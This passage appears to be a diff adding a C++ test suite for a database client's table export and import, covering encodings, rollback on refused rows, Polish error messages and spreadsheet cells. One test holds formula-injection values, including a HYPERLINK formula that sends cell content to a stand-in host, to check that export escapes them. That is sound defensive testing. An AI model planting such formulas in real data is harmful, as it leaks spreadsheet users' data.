@@ -1,0 +1,638 @@
+// Export and import runs on the real server: a table through a text file and back, the file's
+// bytes, every failure that must leave the table whole and report no success, and a spreadsheet
+// read back by a spreadsheet reader of its own (openpyxl).
+#include "tests/support/file_text.h"
+#include "tests/support/log_capture.h"
+#include "tests/support/polish_catalogue.h"
+#include "tests/support/temporary_folder.h"
+#include "tests/ui/core/library_database_fixture.h"
+#include "ui/core/database.h"
+#include "ui/transfer/export_import.h"
+#include "ui/transfer/import_refusal.h"
+
+#include <gtest/gtest.h>
+
+#include <sys/stat.h>
+
+#include <cstdio>
+#include <filesystem>
+#include <fstream>
+#include <string>
+#include <vector>
+
+using namespace tavelon::ui;
+using tavelon::test::readFile;
+using tavelon::test::TemporaryFolder;
+
+namespace {
+
+void writeBytes(const std::filesystem::path& path, const std::string& bytes) {
+    std::ofstream(path, std::ios::binary) << bytes;
+}
+
+bool contains(const wxString& text, const char* part) {
+    return text.Contains(wxString::FromUTF8(part));
+}
+
+class ExportImportTest : public tavelon::test::OpenLibraryDatabaseTest {
+protected:
+    void SetUp() override {
+        OpenLibraryDatabaseTest::SetUp();
+        db().execute("CREATE TABLE wymiana (id integer NOT NULL, nazwa varchar(60), opis text, "
+                     "kwota numeric(12,2), data date, czas time, ilosc smallint)");
+        // Tabs, backslashes, line breaks, byte 1, letters inside and outside Windows-1250, the
+        // text "NULL" beside SQL null, the delimiters inside values.
+        db().execute("INSERT INTO wymiana VALUES "
+                     "(1, 'Łódź', E'tab\\there back\\\\slash\\nline\\rcr \\x01 one', 1234.50, "
+                     "'2024-03-01', '12:00:00', 3), "
+                     "(2, 'NULL', NULL, NULL, NULL, NULL, NULL), "
+                     "(3, 'Ж, przecinek; średnik', '', -0.01, '1965-06-15', '23:59:59', -1)");
+        db().execute("CREATE TABLE kopia (LIKE wymiana)");
+    }
+
+    std::string file(const std::string& name) const { return (folder_ / name).string(); }
+
+    RunResult exportTable(const std::string& path, char delimiter, bool headers,
+                          const wxString& table = "wymiana") {
+        ExportSettings settings;
+        settings.tableName = table;
+        settings.wholeTable = true;
+        settings.path = wxString::FromUTF8(path);
+        settings.delimiter = delimiter;
+        settings.headers = headers;
+        NoProgress progress;
+        return ExportRun(database(), settings).run(progress);
+    }
+
+    RunResult importInto(const wxString& table, const std::string& path, char delimiter,
+                         bool headers, bool replace) {
+        ImportSettings settings;
+        settings.tableName = table;
+        settings.path = wxString::FromUTF8(path);
+        settings.delimiter = delimiter;
+        settings.headers = headers;
+        settings.replace = replace;
+        NoProgress progress;
+        return ImportRun(database(), settings).run(progress);
+    }
+
+    TemporaryFolder folder_{"tavelon-transfer"};
+    tavelon::test::LogCapture log_;
+};
+
+TEST_F(ExportImportTest, ATableGoesThroughATextFileAndBackWhole) {
+    const std::vector<std::string> original = tableLines("wymiana");
+    for (const char delimiter : {'\t', ',', ';'}) {
+        SCOPED_TRACE(delimiter);
+        const std::string path = file("wymiana.txt");
+        const RunResult exported = exportTable(path, delimiter, true);
+        ASSERT_TRUE(exported.done()) << exported.error;
+        EXPECT_EQ(exported.rows, 3);
+
+        db().execute("DELETE FROM kopia");
+        const RunResult appended = importInto("kopia", path, delimiter, true, false);
+        ASSERT_TRUE(appended.done()) << appended.error;
+        EXPECT_EQ(appended.rows, 3);
+        EXPECT_EQ(tableLines("kopia"), original);
+
+        // Append adds the rows again; replace leaves them once.
+        ASSERT_TRUE(importInto("kopia", path, delimiter, true, false).done());
+        EXPECT_EQ(tableLines("kopia").size(), 6u);
+        ASSERT_TRUE(importInto("kopia", path, delimiter, true, true).done());
+        EXPECT_EQ(tableLines("kopia"), original);
+    }
+}
+
+TEST_F(ExportImportTest, TheTextFileIsWindows1250WithCrLfAndItsOwnEscapes) {
+    const std::string path = file("wymiana.txt");
+    ASSERT_TRUE(exportTable(path, ',', true).done());
+    const std::string bytes = readFile(path);
+    const std::string expected =
+        "id,nazwa,opis,kwota,data,czas,ilosc\r\n"
+        "1,\xa3\xf3"
+        "d\x9f,tab\\there back\\\\slash\\nline\\rcr \\x01 one,1234.50,2024-03-01,"
+        "12:00:00,3\r\n"
+        "2,\\x4eULL,NULL,NULL,NULL,NULL,NULL\r\n"
+        "3,\\u0416\\x2c przecinek; \x9crednik,,-0.01,1965-06-15,23:59:59,-1\r\n";
+    EXPECT_EQ(bytes, expected);
+}
+
+TEST_F(ExportImportTest, TheCurrentViewIsExportedThroughItsOwnStatement) {
+    ExportSettings settings;
+    settings.viewSql = "SELECT id, nazwa FROM wymiana WHERE id > 1 ORDER BY id DESC";
+    settings.tableName = "wymiana";
+    settings.path = wxString::FromUTF8(file("widok.txt"));
+    NoProgress progress;
+    const RunResult result = ExportRun(database(), settings).run(progress);
+    ASSERT_TRUE(result.done()) << result.error;
+    EXPECT_EQ(readFile(file("widok.txt")), "3\t\\u0416, przecinek; \x9crednik\r\n2\t\\x4eULL\r\n");
+}
+
+TEST_F(ExportImportTest, AShortLineRollsBackEverythingTheDeleteOfReplaceToo) {
+    const std::vector<std::string> before = tableLines("wymiana");
+    writeBytes(file("krotki.txt"), "10\ta\tb\t1\t2024-01-01\t10:00:00\t1\r\n"
+                                   "11\ta\tb\t1\t2024-01-01\t10:00:00\t1\r\n"
+                                   "12\ta\r\n");
+    const RunResult result = importInto("wymiana", file("krotki.txt"), '\t', false, true);
+    EXPECT_EQ(result.outcome, RunResult::Outcome::Failed);
+    EXPECT_TRUE(contains(result.error, "row 3 (counting from 1), column 2 (counting from 0)"))
+        << result.error;
+    EXPECT_EQ(tableLines("wymiana"), before);
+    EXPECT_TRUE(log_.contains(wxLOG_Error, result.error));
+}
+
+TEST_F(ExportImportTest, ARowTheServerRefusesIsNamedByItsLine) {
+    const std::vector<std::string> before = tableLines("wymiana");
+    // The header is skipped, the empty line counts as a line, the third data line breaks NOT
+    // NULL.
+    writeBytes(file("null.txt"), "naglowek\r\n"
+                                 "20\ta\tNULL\tNULL\tNULL\tNULL\tNULL\r\n"
+                                 "\r\n"
+                                 "NULL\tb\tNULL\tNULL\tNULL\tNULL\tNULL\r\n"
+                                 "21\tc\tNULL\tNULL\tNULL\tNULL\tNULL\r\n");
+    const RunResult result = importInto("wymiana", file("null.txt"), '\t', true, false);
+    EXPECT_EQ(result.outcome, RunResult::Outcome::Failed);
+    EXPECT_TRUE(contains(result.error, "Row 3, column \"id\": the column needs a value"))
+        << result.error;
+    EXPECT_EQ(tableLines("wymiana"), before);
+}
+
+TEST_F(ExportImportTest, ABadTimeRejectsItsRowByLine) {
+    const std::vector<std::string> before = tableLines("wymiana");
+    writeBytes(file("czas.txt"), "30\ta\tb\t1\t2024-01-01\t10:00:00\t1\n"
+                                 "31\ta\tb\t1\t2024-01-01\t10:77\t1\n");
+    const RunResult result = importInto("wymiana", file("czas.txt"), '\t', false, false);
+    EXPECT_EQ(result.outcome, RunResult::Outcome::Failed);
+    EXPECT_TRUE(contains(result.error, "Row 2, column \"czas\": \"10:77\" is not a time of day."))
+        << result.error;
+    EXPECT_EQ(tableLines("wymiana"), before);
+}
+
+TEST_F(ExportImportTest, EmptyLinesAreSkippedNotTheEndOfTheData) {
+    writeBytes(file("puste.txt"), "40\ta\tNULL\tNULL\tNULL\tNULL\tNULL\r\n\r\n\r\n"
+                                  "41\tb\tNULL\tNULL\tNULL\tNULL\tNULL\r\n\r\n");
+    const RunResult result = importInto("kopia", file("puste.txt"), '\t', false, false);
+    ASSERT_TRUE(result.done()) << result.error;
+    EXPECT_EQ(result.rows, 2);
+    EXPECT_EQ(tableLines("kopia").size(), 2u);
+}
+
+TEST_F(ExportImportTest, AMissingSourceFileDeletesNothing) {
+    const std::vector<std::string> before = tableLines("wymiana");
+    const RunResult result = importInto("wymiana", file("brak.txt"), '\t', false, true);
+    EXPECT_EQ(result.outcome, RunResult::Outcome::Failed);
+    EXPECT_TRUE(contains(result.error, "brak.txt")) << result.error;
+    EXPECT_EQ(tableLines("wymiana"), before);
+}
+
+TEST_F(ExportImportTest, ARefusedDeleteOfReplaceStopsTheImport) {
+    // A row that another table still refers to cannot be deleted.
+    db().execute("CREATE TABLE glowna (id integer PRIMARY KEY)");
+    db().execute("INSERT INTO glowna VALUES (1)");
+    db().execute("CREATE TABLE zalezna (id integer REFERENCES glowna(id))");
+    db().execute("INSERT INTO zalezna VALUES (1)");
+    writeBytes(file("glowna.txt"), "2\r\n");
+    const RunResult result = importInto("glowna", file("glowna.txt"), '\t', false, true);
+    EXPECT_EQ(result.outcome, RunResult::Outcome::Failed);
+    EXPECT_TRUE(contains(result.error, "glowna")) << result.error;
+    EXPECT_EQ(tableLines("glowna"), std::vector<std::string>{"1"});
+}
+
+TEST_F(ExportImportTest, ACommitTheServerRefusesIsReportedAndLeavesTheTableWhole) {
+    // The key is checked only at the commit.
+    db().execute("CREATE TABLE klucz (id integer UNIQUE DEFERRABLE INITIALLY DEFERRED)");
+    db().execute("INSERT INTO klucz VALUES (1)");
+    writeBytes(file("klucz.txt"), "2\r\n1\r\n");
+    const RunResult result = importInto("klucz", file("klucz.txt"), '\t', false, false);
+    EXPECT_EQ(result.outcome, RunResult::Outcome::Failed);
+    EXPECT_TRUE(contains(result.error, "could not be committed")) << result.error;
+    EXPECT_EQ(tableLines("klucz"), std::vector<std::string>{"1"});
+    // The connection is usable again afterwards.
+    writeBytes(file("klucz.txt"), "2\r\n");
+    EXPECT_TRUE(importInto("klucz", file("klucz.txt"), '\t', false, false).done());
+}
+
+TEST_F(ExportImportTest, ADestinationThatCannotBeWrittenIsAnErrorNotASuccess) {
+    for (const std::string name : {"brak/plik.txt", "brak/plik.xlsx"}) {
+        const RunResult result = exportTable(file(name), '\t', true);
+        EXPECT_EQ(result.outcome, RunResult::Outcome::Failed) << name;
+        EXPECT_TRUE(contains(result.error, "brak/plik")) << result.error;
+        EXPECT_FALSE(std::filesystem::exists(file(name)));
+    }
+    // A device that takes no bytes: the rows cannot be written, and the device stays.
+    if (std::filesystem::exists("/dev/full")) {
+        const RunResult full = exportTable("/dev/full", '\t', true);
+        EXPECT_EQ(full.outcome, RunResult::Outcome::Failed);
+        EXPECT_TRUE(contains(full.error, "Cannot write the file \"/dev/full\"")) << full.error;
+        EXPECT_TRUE(std::filesystem::is_character_file("/dev/full"));
+    }
+    // A statement the server refuses makes no file at all.
+    ExportSettings settings;
+    settings.viewSql = "SELECT nic FROM wymiana";
+    settings.path = wxString::FromUTF8(file("zly.txt"));
+    NoProgress progress;
+    const RunResult result = ExportRun(database(), settings).run(progress);
+    EXPECT_EQ(result.outcome, RunResult::Outcome::Failed);
+    EXPECT_TRUE(contains(result.error, "Error executing query:\nSELECT nic FROM wymiana"));
+    EXPECT_FALSE(std::filesystem::exists(file("zly.txt")));
+}
+
+TEST_F(ExportImportTest, AnEmptyResultGivesOnlyTheHeaderLine) {
+    const RunResult result = exportTable(file("pusta.txt"), ';', true, "kopia");
+    ASSERT_TRUE(result.done()) << result.error;
+    EXPECT_EQ(result.rows, 0);
+    EXPECT_EQ(readFile(file("pusta.txt")), "id;nazwa;opis;kwota;data;czas;ilosc\r\n");
+}
+
+// What a python3 script prints about the file (its path the script's arguments), errors included.
+std::string runPython(const std::string& script, const std::string& path,
+                      const std::string& argument = "") {
+    const std::string scriptPath = path + ".py";
+    writeBytes(scriptPath, script);
+    const std::string command =
+        "/usr/bin/python3 " + scriptPath + " '" + path + "' '" + argument + "' 2>&1";
+    std::string out;
+    if (std::FILE* pipe = ::popen(command.c_str(), "r")) {
+        char buffer[4096];
+        for (std::size_t n; (n = std::fread(buffer, 1, sizeof buffer, pipe)) > 0;)
+            out.append(buffer, n);
+        ::pclose(pipe);
+    }
+    return out;
+}
+
+// Cells, formats, fonts, widths and the sheet's name as a spreadsheet reader sees them, one line
+// per fact.
+std::string readSpreadsheet(const std::string& path) {
+    const std::string script = R"(
+import sys, openpyxl
+book = openpyxl.load_workbook(sys.argv[1])
+sheet = book.worksheets[0]
+print("sheets", len(book.worksheets), sheet.title)
+for row in sheet.iter_rows():
+    for c in row:
+        if c.value is None and not c.font.b:
+            print(c.coordinate, "blank")
+        else:
+            print(c.coordinate, type(c.value).__name__, repr(c.value), c.number_format,
+                  "bold" if c.font.b else "plain")
+for letter, dim in sorted(sheet.column_dimensions.items()):
+    if dim.width:
+        print("width", letter, dim.width)
+)";
+    return runPython(script, path);
+}
+
+TEST_F(ExportImportTest, ASpreadsheetHoldsNumbersDatesTimesAndTextInTheirFormats) {
+    db().execute("CREATE TABLE \"a/b:c*d?e[f]g\\h długa nazwa arkusza\" (\"Nazwa 9zn\" integer, "
+                 "\"Nazwa 10zn\" numeric(12,2), \"x\" double precision, \"d\" date, \"t\" time, "
+                 "\"s\" varchar(20))");
+    db().execute("INSERT INTO \"a/b:c*d?e[f]g\\h długa nazwa arkusza\" VALUES "
+                 "(1234567, 1234.50, 0.25, '2024-03-01', '12:00:00', 'Łódź'), "
+                 "(NULL, NULL, NULL, '1965-06-15', NULL, NULL)");
+    const std::string path = file("arkusz.XLSX");
+    const RunResult result =
+        exportTable(path, '\t', true, wxString::FromUTF8("a/b:c*d?e[f]g\\h długa nazwa arkusza"));
+    ASSERT_TRUE(result.done()) << result.error;
+    EXPECT_EQ(result.rows, 2);
+    const std::string expected = "sheets 1 a_b_c_d_e_f_g_h długa nazwa ark\n"
+                                 "A1 str 'Nazwa 9zn' General bold\n"
+                                 "B1 str 'Nazwa 10zn' General bold\n"
+                                 "C1 str 'x' General bold\n"
+                                 "D1 str 'd' General bold\n"
+                                 "E1 str 't' General bold\n"
+                                 "F1 str 's' General bold\n"
+                                 "A2 int 1234567 #,##0 plain\n"
+                                 "B2 float 1234.5 \"$\"#,##0.00_);(\"$\"#,##0.00) plain\n"
+                                 "C2 float 0.25 #,##0.00 plain\n"
+                                 "D2 datetime datetime.datetime(2024, 3, 1, 0, 0) mm-dd-yy plain\n"
+                                 "E2 time datetime.time(12, 0) h:mm:ss plain\n"
+                                 "F2 str 'Łódź' General plain\n"
+                                 "A3 blank\n"
+                                 "B3 blank\n"
+                                 "C3 blank\n"
+                                 "D3 datetime datetime.datetime(1965, 6, 15, 0, 0) mm-dd-yy plain\n"
+                                 "E3 blank\n"
+                                 "F3 blank\n"
+                                 // 11 characters as the spreadsheet shows them: the file
+                                 // keeps the width with the cell's padding.
+                                 "width B 11.7109375\n";
+    EXPECT_EQ(readSpreadsheet(path), expected);
+}
+
+// Each row of a table as the server writes it, so that every value compares exactly.
+std::vector<std::string> rowsAsText(tavelon::odbc::Connection& connection, const char* table) {
+    std::vector<std::string> rows;
+    const auto rs =
+        connection.query(std::string("SELECT CAST(t AS text) FROM ") + table + " AS t ORDER BY 1");
+    for (std::size_t r = 0; r < rs.rowCount(); ++r)
+        rows.push_back(rs.at(r, 0).toString());
+    return rows;
+}
+
+TEST_F(ExportImportTest, FilesInEveryEncodingArriveLetterForLetter) {
+    db().execute("CREATE TABLE dostawcy (id integer, nazwa varchar(60))");
+    const std::string utf8 = "1\tBiuro Rachunkowe Żółć sp. z o.o.\r\n2\tŁódź\r\n";
+    const std::vector<std::string> polish = {"1|Biuro Rachunkowe Żółć sp. z o.o.", "2|Łódź"};
+    struct Case {
+        const char* what;
+        std::string bytes;
+        bool headers;
+        std::vector<std::string> rows; // empty: refused
+        const char* refusal;
+        const char* encoding; // as the debug log names it
+    };
+    const Case cases[] = {
+        {"UTF-8", utf8, false, polish, nullptr, "UTF-8"},
+        {"UTF-8 with a byte order mark", "\xEF\xBB\xBF" + utf8, false, polish, nullptr,
+         "UTF-8 (byte order mark)"},
+        {"UTF-8 with a byte order mark and a header line", "\xEF\xBB\xBFid\tnazwa\r\n" + utf8, true,
+         polish, nullptr, "UTF-8 (byte order mark)"},
+        {"Windows-1250", "1\tBiuro Rachunkowe \xAF\xF3\xB3\xE6 sp. z o.o.\r\n2\t\xA3\xF3\x64\x9F\n",
+         false, polish, nullptr, "Windows-1250"},
+        {"ASCII alone",
+         "1\tBiuro\r\n2\tLodz\r\n",
+         false,
+         {"1|Biuro", "2|Lodz"},
+         nullptr,
+         "Windows-1250"},
+        // 0x98 stands for nothing in Windows-1250: refused with its line (the header counts as
+        // one) and its column in characters.
+        {"a stray 0x98",
+         "id\tnazwa\r\n1\tBiuro\r\n2\t\xA3\xF3\x64\x98\r\n",
+         true,
+         {},
+         "Line 3, column 6 of the file",
+         "Windows-1250"},
+        // Valid UTF-8 up to one byte: the whole file is Windows-1250, where the second byte of
+        // "Ł" (0x81) stands for nothing.
+        {"UTF-8 spoilt by one byte",
+         utf8 + "3\t\xB3\r\n",
+         false,
+         {},
+         "Line 2, column 4",
+         "Windows-1250"},
+    };
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.what);
+        db().execute("DELETE FROM dostawcy");
+        db().execute("INSERT INTO dostawcy VALUES (0, 'przed')");
+        writeBytes(file("dostawcy.txt"), c.bytes);
+        const tavelon::test::LogCapture log;
+        const RunResult result =
+            importInto("dostawcy", file("dostawcy.txt"), '\t', c.headers, true);
+        if (c.rows.empty()) {
+            EXPECT_EQ(result.outcome, RunResult::Outcome::Failed);
+            EXPECT_TRUE(contains(result.error, c.refusal)) << result.error;
+            EXPECT_TRUE(contains(result.error, "dostawcy.txt")) << result.error;
+            EXPECT_EQ(tableLines("dostawcy"), std::vector<std::string>{"0|przed"});
+        } else {
+            ASSERT_TRUE(result.done()) << result.error;
+            EXPECT_EQ(result.rows, 2);
+            EXPECT_EQ(tableLines("dostawcy"), c.rows);
+        }
+        EXPECT_TRUE(log.contains(
+            wxLOG_Debug,
+            wxString::FromUTF8(std::string(": delimiter tab, encoding ") + c.encoding + ",")));
+    }
+}
+
+TEST_F(ExportImportTest, EveryColumnTypeGoesOutAndComesBackEqual) {
+    db().execute("CREATE TABLE typy (id integer PRIMARY KEY, kod char(5), opis varchar(10), "
+                 "kwota numeric(15,2), data date, czas time, chwila timestamp, tak boolean, "
+                 "okres interval, liczby integer[], dane jsonb, slowa varchar(3)[])");
+    db().execute(
+        "INSERT INTO typy VALUES "
+        "(1, 'abcde', 'Łódź, żółw', 1234567890123.45, '2024-02-29', '23:59:59.25', "
+        "'2024-03-01 12:34:56.789', true, '1 year 2 mons 3 days 04:05:06.5', '{1,NULL,-3}', "
+        "'{\"a\": [1, \"ż\\tb\"], \"b\": null}', '{ab,\"c,d\",NULL}'), "
+        "(2, 'a', '', -0.01, '1965-06-15', '00:00:00', '1999-12-31 23:59:59', false, "
+        "'-2 days', '{}', '[]', '{}'), "
+        "(3, NULL, NULL, NULL, NULL, NULL, NULL, NULL, NULL, NULL, NULL, NULL)");
+    db().execute("CREATE TABLE typy_kopia (LIKE typy)");
+    const std::vector<std::string> original = rowsAsText(db(), "typy");
+    ASSERT_EQ(original.size(), 3u);
+    for (const char delimiter : {'\t', ',', ';'}) {
+        SCOPED_TRACE(delimiter);
+        const RunResult exported = exportTable(file("typy.txt"), delimiter, true, "typy");
+        ASSERT_TRUE(exported.done()) << exported.error;
+        const RunResult imported =
+            importInto("typy_kopia", file("typy.txt"), delimiter, true, true);
+        ASSERT_TRUE(imported.done()) << imported.error;
+        EXPECT_EQ(rowsAsText(db(), "typy_kopia"), original);
+    }
+    // Through the spreadsheet, as its reader sees each cell: numbers, dates and times as such,
+    // fraction of a second included, every other type as its text (an empty text is a blank
+    // cell, as a spreadsheet has no other).
+    const std::string sheet = file("typy.xlsx");
+    ASSERT_TRUE(exportTable(sheet, '\t', false, "typy").done());
+    const std::string script = R"(
+import sys, datetime, openpyxl
+from openpyxl.utils.escape import unescape
+for row in openpyxl.load_workbook(sys.argv[1]).worksheets[0].iter_rows():
+    for c in row:
+        v = unescape(c.value) if isinstance(c.value, str) else c.value
+        print(c.coordinate, type(v).__name__,
+              v.isoformat() if isinstance(v, datetime.time) else v)
+)";
+    const std::string expected = "A1 int 1\n"
+                                 "B1 str abcde\n"
+                                 "C1 str Łódź, żółw\n"
+                                 "D1 float 1234567890123.45\n"
+                                 "E1 datetime 2024-02-29 00:00:00\n"
+                                 "F1 time 23:59:59.250000\n"
+                                 "G1 str 2024-03-01 12:34:56.789\n"
+                                 "H1 str 1\n"
+                                 "I1 str 1 year 2 mons 3 days 04:05:06.5\n"
+                                 "J1 str {1,NULL,-3}\n"
+                                 "K1 str {\"a\": [1, \"ż\\tb\"], \"b\": null}\n"
+                                 "L1 str {ab,\"c,d\",NULL}\n"
+                                 "A2 int 2\n"
+                                 "B2 str a    \n"
+                                 "C2 NoneType None\n"
+                                 "D2 float -0.01\n"
+                                 "E2 datetime 1965-06-15 00:00:00\n"
+                                 "F2 time 00:00:00\n"
+                                 "G2 str 1999-12-31 23:59:59\n"
+                                 "H2 str 0\n"
+                                 "I2 str -2 days\n"
+                                 "J2 str {}\n"
+                                 "K2 str []\n"
+                                 "L2 str {}\n"
+                                 "A3 int 3\n";
+    const std::string blanks = "B3 C3 D3 E3 F3 G3 H3 I3 J3 K3 L3";
+    std::string all = expected;
+    for (std::size_t at = 0; at < blanks.size(); at += 3)
+        all += blanks.substr(at, 2) + " NoneType None\n";
+    EXPECT_EQ(runPython(script, sheet), all);
+
+    // A CHAR(5) takes all five characters of a file's line, and a value too long is refused,
+    // never cut.
+    writeBytes(file("kod.txt"), "4\tabcde\tŁódź\r\n");
+    db().execute("CREATE TABLE kody (id integer, kod char(5), opis varchar(10))");
+    ASSERT_TRUE(importInto("kody", file("kod.txt"), '\t', false, false).done());
+    EXPECT_EQ(tableLines("kody"), std::vector<std::string>{"4|abcde|Łódź"});
+    writeBytes(file("kod.txt"), "5\tabcdef\tx\r\n");
+    const RunResult tooLong = importInto("kody", file("kod.txt"), '\t', false, false);
+    EXPECT_EQ(tooLong.outcome, RunResult::Outcome::Failed);
+    EXPECT_TRUE(contains(tooLong.error, "Row 1, column \"kod\": the text is longer than 5 "
+                                        "characters."))
+        << tooLong.error;
+    EXPECT_EQ(tableLines("kody"), std::vector<std::string>{"4|abcde|Łódź"});
+}
+
+TEST_F(ExportImportTest, ASpreadsheetKeepsEveryDigitAndTextOfTheTypesItHolds) {
+    db().execute("CREATE TABLE arkusz (id bigint, kwota numeric(20,2), opis varchar(20), "
+                 "kod char(5), data date, czas time, ulamek double precision)");
+    db().execute("INSERT INTO arkusz VALUES "
+                 "(9007199254740993, 123456789012345678.12, '_x0041_ i _X0041_', 'abcde', "
+                 "'2024-02-29', '23:59:59', 0.1), "
+                 "(-9007199254740992, 1234567890123.45, '=1+1', 'a', '1965-06-15', '00:00:01', "
+                 "-2.5), "
+                 "(12, 0.10, '_x00e9_', NULL, NULL, NULL, NULL)");
+    const std::string path = file("arkusz.xlsx");
+    const RunResult result = exportTable(path, '\t', false, "arkusz");
+    ASSERT_TRUE(result.done()) << result.error;
+    // Numbers a spreadsheet cannot hold exactly are text with every digit; the rest are numbers.
+    // openpyxl hands texts over as the file stores them: the format's own unescape of "_xHHHH_"
+    // gives what a spreadsheet program shows.
+    const std::string script = R"(
+import sys, openpyxl
+from openpyxl.utils.escape import unescape
+sheet = openpyxl.load_workbook(sys.argv[1]).worksheets[0]
+for row in sheet.iter_rows():
+    values = [unescape(c.value) if isinstance(c.value, str) else c.value for c in row]
+    print(" | ".join(type(v).__name__ + " " + repr(v) for v in values))
+)";
+    const std::string expected =
+        "str '9007199254740993' | str '123456789012345678.12' | str '_x0041_ i _X0041_' | "
+        "str 'abcde' | datetime datetime.datetime(2024, 2, 29, 0, 0) | "
+        "time datetime.time(23, 59, 59) | float 0.1\n"
+        "int -9007199254740992 | float 1234567890123.45 | str '=1+1' | str 'a    ' | "
+        "datetime datetime.datetime(1965, 6, 15, 0, 0) | time datetime.time(0, 0, 1) | "
+        "float -2.5\n"
+        "int 12 | float 0.1 | str '_x00e9_' | NoneType None | NoneType None | NoneType None | "
+        "NoneType None\n";
+    EXPECT_EQ(runPython(script, path), expected);
+}
+
+TEST_F(ExportImportTest, NoExportedTextFieldCanStartAFormula) {
+    db().execute("CREATE TABLE formuly (id integer, nazwa varchar(60), liczba integer, "
+                 "kwota numeric(12,2))");
+    db().execute("INSERT INTO formuly VALUES (1, '=1+1', -5, -5.25), (2, '+x', 5, 0), "
+                 "(3, '-x', 0, 0), (4, '@x', 0, 0), (5, '-5', 0, 0), "
+                 "(6, '=HYPERLINK(\"http://x.example/?\"&A1)', 0, 0), (7, E'\\tx', 0, 0), "
+                 "(8, 'a=b', 0, 0)");
+    db().execute("CREATE TABLE formuly_kopia (LIKE formuly)");
+    const std::vector<std::string> original = rowsAsText(db(), "formuly");
+    // Each field as python's csv module reads the file.
+    const std::string script = R"(
+import sys, csv, json
+with open(sys.argv[1], newline="", encoding="cp1250") as f:
+    for row in csv.reader(f, delimiter=sys.argv[2]):
+        print(json.dumps(row, ensure_ascii=False))
+)";
+    for (const char delimiter : {'\t', ',', ';'}) {
+        SCOPED_TRACE(delimiter);
+        const std::string path = file("formuly.txt");
+        ASSERT_TRUE(exportTable(path, delimiter, false, "formuly").done());
+        const std::string expected = R"json(["1", "\\x3d1+1", "-5", "-5.25"]
+["2", "\\x2bx", "5", "0.00"]
+["3", "\\x2dx", "0", "0.00"]
+["4", "\\x40x", "0", "0.00"]
+["5", "\\x2d5", "0", "0.00"]
+["6", "\\x3dHYPERLINK(\"http://x.example/?\"&A1)", "0", "0.00"]
+["7", "\\tx", "0", "0.00"]
+["8", "a=b", "0", "0.00"]
+)json";
+        EXPECT_EQ(runPython(script, path, std::string(1, delimiter)), expected);
+        ASSERT_TRUE(importInto("formuly_kopia", path, delimiter, false, true).done());
+        EXPECT_EQ(rowsAsText(db(), "formuly_kopia"), original);
+    }
+}
+
+TEST_F(ExportImportTest, ARefusedRowIsOnePolishSentenceWithTheServersWordsBelow) {
+    tavelon::test::PolishCatalogue polish;
+    ASSERT_TRUE(polish.loaded());
+    db().execute("CREATE TABLE towary (id integer PRIMARY KEY)");
+    db().execute("INSERT INTO towary VALUES (1)");
+    db().execute("CREATE TABLE odmowy (id integer PRIMARY KEY, kod varchar(5), "
+                 "kwota numeric(15,2), chwila timestamp, tak boolean, "
+                 "towar integer REFERENCES towary(id))");
+    db().execute("INSERT INTO odmowy VALUES (1, 'a', 1, NULL, NULL, 1)");
+    struct Case {
+        const char* line;
+        const char* sentence;
+        const char* server; // in the details; none for what the import finds itself
+    };
+    const Case cases[] = {
+        {"3\tabcdefg\t1\tNULL\tNULL\t1",
+         "Wiersz 2, kolumna \"kod\": tekst jest dłuższy niż 5 znaków.", "value too long"},
+        {"NULL\ta\t1\tNULL\tNULL\t1",
+         "Wiersz 2, kolumna \"id\": kolumna wymaga wartości, a plik jej nie podaje (NULL).",
+         "null value"},
+        {"1\ta\t1\tNULL\tNULL\t1",
+         "Wiersz 2, kolumna \"id\": wartość \"1\" jest już w tabeli lub wcześniej w pliku, a "
+         "klucz dopuszcza ją tylko raz.",
+         "duplicate key"},
+        {"3\ta\t1\tNULL\tmoże\t1",
+         "Wiersz 2, kolumna \"tak\": \"może\" nie jest wartością typu boolean.", "boolean"},
+        {"3\ta\t1\twczoraj\tNULL\t1",
+         "Wiersz 2, kolumna \"chwila\": \"wczoraj\" nie jest datą z godziną.", "timestamp"},
+        {"3\ta\t1\t2024-02-30 10:00:00\tNULL\t1",
+         "Wiersz 2, kolumna \"chwila\": \"2024-02-30 10:00:00\" nie jest datą z godziną.",
+         "out of range"},
+        {"3\ta\t100000000000000\tNULL\tNULL\t1",
+         "Wiersz 2, kolumna \"kwota\": liczba 100000000000000 jest poza zakresem typu "
+         "numeric(15,2).",
+         "numeric field overflow"},
+        {"3\ta\t1\tNULL\tNULL\t9",
+         "Wiersz 2, kolumna \"towar\": wartość \"9\" odwołuje się do wiersza, którego nie ma w "
+         "tabeli \"towary\".",
+         "foreign key"},
+        {"3x\ta\t1\tNULL\tNULL\t1", "Wiersz 2, kolumna \"id\": \"3x\" nie jest liczbą.", nullptr},
+    };
+    const std::vector<std::string> before = tableLines("odmowy");
+    for (const Case& c : cases) {
+        SCOPED_TRACE(c.sentence);
+        writeBytes(file("odmowy.txt"), std::string("2\tb\t1\tNULL\tNULL\t1\r\n") + c.line + "\r\n");
+        const tavelon::test::LogCapture log;
+        const RunResult result = importInto("odmowy", file("odmowy.txt"), '\t', false, false);
+        EXPECT_EQ(result.outcome, RunResult::Outcome::Failed);
+        EXPECT_EQ(result.error.BeforeFirst('\n'), wxString::FromUTF8(c.sentence));
+        if (c.server) {
+            EXPECT_TRUE(result.error.Contains("\n\nSzczegóły:\nERROR: ")) << result.error;
+            EXPECT_TRUE(result.error.Contains(c.server)) << result.error;
+            EXPECT_FALSE(result.error.Contains("parameter row")) << result.error;
+        } else {
+            EXPECT_FALSE(result.error.Contains("Szczegóły")) << result.error;
+        }
+        EXPECT_EQ(tableLines("odmowy"), before);
+        // Shown to the user, and in the debug log on one line with the table.
+        EXPECT_TRUE(log.contains(wxLOG_Error, result.error));
+        EXPECT_TRUE(
+            log.contains(wxLOG_Debug, "Import into \"odmowy\" refused: " + oneLine(result.error)));
+    }
+}
+
+TEST_F(ExportImportTest, TheDebugLogHoldsEachRunFromItsStartToItsCounts) {
+    const std::string path = file("log.txt");
+    const tavelon::test::LogCapture log;
+    ASSERT_TRUE(exportTable(path, ';', true).done());
+    ASSERT_TRUE(importInto("kopia", path, ';', true, false).done());
+    std::vector<std::string> lines;
+    for (const auto& [level, text] : log.records())
+        if (level == wxLOG_Debug)
+            lines.push_back(text.utf8_string());
+    const std::vector<std::string> expected = {
+        "Export of the table \"wymiana\" to \"" + path +
+            "\": delimiter semicolon, encoding Windows-1250, header line",
+        "Export of \"wymiana\": 3 rows written",
+        "Import into \"kopia\" from \"" + path +
+            "\": delimiter semicolon, encoding Windows-1250, header line skipped, appending",
+        "Import into \"kopia\": 3 rows written",
+    };
